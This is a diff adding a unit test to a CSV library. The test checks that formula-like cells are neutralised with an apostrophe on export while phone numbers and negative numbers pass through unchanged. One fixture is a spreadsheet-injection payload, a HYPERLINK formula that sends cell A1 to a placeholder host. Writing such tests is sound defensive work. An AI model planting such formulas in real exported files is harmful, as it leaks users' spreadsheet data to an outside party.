@@ -120,6 +120,26 @@ describe('CSV', () => {
     expect(toCsv([['a', 'b']], { byteOrderMark: false, quotes: [false, true] })).toBe('a,"b"')
   })
 
+  it('hands no spreadsheet a formula that a customer has typed as his name', () => {
+    const rows = [
+      ['Name'],
+      ['=HYPERLINK("http://x.example?"&A1)'],
+      ['@SUM(1)'],
+      ['-cmd'],
+      ['+27 82 555-0101'],
+      [-12.5],
+    ]
+    const file = toCsv(rows, { byteOrderMark: false, lineEnd: '\n' })
+    expect(file.split('\n').slice(1)).toEqual([
+      `"'=HYPERLINK(""http://x.example?""&A1)"`,
+      "'@SUM(1)",
+      "'-cmd",
+      '+27 82 555-0101',
+      '-12.5',
+    ])
+    expect(parseCsv(file).rows.map(({ Name }) => Name)).toEqual(rows.slice(1).map(([name]) => String(name)))
+  })
+
   it('reads semicolons and refuses a file whose quotes never close', () => {
     expect(parseCsv('sku;name\r\n1;Milk\r\n\r\n').rows).toEqual([{ sku: '1', name: 'Milk' }])
     expect(() => parseCsv('sku,name\n1,"Milk')).toThrow(/Line \d/)
